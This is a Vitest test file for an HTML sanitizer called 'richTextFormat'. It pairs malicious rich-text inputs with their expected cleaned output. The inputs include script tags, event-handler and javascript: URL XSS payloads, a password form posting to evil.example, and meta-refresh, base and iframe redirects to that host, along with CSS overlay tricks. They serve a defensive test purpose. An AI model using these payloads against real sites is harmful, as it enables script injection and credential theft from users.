import { describe, expect, it } from 'vitest'
import * as f from './sanitize'

describe('richTextFormat', () => {
  const clean = (html: string) => f.richTextFormat(html)

  it.each([
    ['<p>hi<script>alert(1)</script></p>', '<p>hi</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a rel="noopener noreferrer">x</a>'],
    // shown, never obeyed: nothing restyles the app, asks for input or loads another document
    ['<style>.app-header{display:none}</style><p>t</p>', '<p>t</p>'],
    ['<svg><style>*{opacity:0}</style></svg>', '<svg></svg>'],
    ['<form action="https://evil.example/"><input name="pwd"><button>go</button><textarea></textarea><select><option>1</option></select></form>ok', 'go1ok'],
    ['<object data="x.swf"></object><embed src="x.swf">ok', 'ok'],
    ['<meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/">ok', 'ok'],
    ['<div style="position:fixed;inset:0;color:red">t</div>', '<div style="inset:0;color:red">t</div>'],
    ['<div style="POSITION : absolute">t</div>', '<div style="">t</div>'],
    ['<div style="posit\\ion:fixed;color:red">t</div>', '<div>t</div>'],
    // a link keeps only an http(s) address, out of reach of the browser's own navigation
    ['<a href="https://x.example/a" target="_top">x</a>', '<a rel="noopener noreferrer" data-href="https://x.example/a">x</a>'],
    ['<a href="/pages/tabBar/my/my">x</a><a href="#top">y</a><a href="tel:10086">z</a>', '<a rel="noopener noreferrer">x</a><a rel="noopener noreferrer">y</a><a rel="noopener noreferrer">z</a>'],
    ['<a data-href="javascript:alert(1)">x</a><span data-href="https://x.example/">y</span>', '<a rel="noopener noreferrer">x</a><span>y</span>'],
    ['<svg><a xlink:href="https://x.example/"><text>x</text></a></svg>', '<svg><a rel="noopener noreferrer" data-href="https://x.example/"><text>x</text></a></svg>'],
    ['<a href="JaVaScRiPt:alert(1)">x</a>', '<a rel="noopener noreferrer">x</a>'],
    ['<div onclick="steal()" style="color:red">t</div>', '<div style="color:red">t</div>'],
    ['<svg><g onload="alert(1)"></g></svg>', '<svg><g></g></svg>'],
    ['<iframe src="https://evil.example"></iframe>ok', 'ok'],
    ['<script>a</script><img src="x.png" onerror="alert(1)"><a href="javascript:x()">y</a>', '<img src="x.png"><a rel="noopener noreferrer">y</a>'],
  ])('%s', (dirty, safe) => {
    expect(clean(dirty)).toBe(safe)
  })

  it('keeps the content of an article and marks its links', () => {
    const out = clean('<h3>标题</h3><p><b>粗</b><img src="https://img.example/a.png"></p><a href="https://x.example/" target="_blank">链接</a>')
    expect(out).toBe(
      '<h3>标题</h3><p><b>粗</b><img src="https://img.example/a.png"></p><a rel="noopener noreferrer" data-href="https://x.example/">链接</a>',
    )
  })

  it.each([[undefined], [null], ['']])('%j gives the empty text', (v) => {
    expect(f.richTextFormat(v)).toBe('')
  })
})
